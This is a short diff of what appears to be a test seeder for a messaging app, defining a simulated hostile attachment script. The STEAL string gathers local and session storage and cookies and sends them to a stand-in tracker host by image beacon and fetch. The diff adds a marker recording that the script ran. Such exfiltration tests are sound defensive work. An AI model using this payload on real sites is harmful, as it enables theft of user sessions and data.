@@ -301,7 +301,8 @@ function seedMessages(s: Seeder): void {
 const TRACKER = `http://${OUTSIDE_MESSAGE.trackerHost}`;
 
 /** Reads what the app keeps and sends it to the tracker, as a hostile attachment would. */
-const STEAL = `var loot = JSON.stringify({ origin: location.origin, local: Object.assign({}, localStorage), session: Object.assign({}, sessionStorage), cookie: document.cookie });
+const STEAL = `try { localStorage.setItem('attachment-ran', location.origin); } catch (e) {}
+var loot = JSON.stringify({ origin: location.origin, local: Object.assign({}, localStorage), session: Object.assign({}, sessionStorage), cookie: document.cookie });
 new Image().src = '${TRACKER}/steal?d=' + encodeURIComponent(loot);
 fetch('${TRACKER}/steal', { method: 'POST', body: loot, mode: 'no-cors' });`;
 
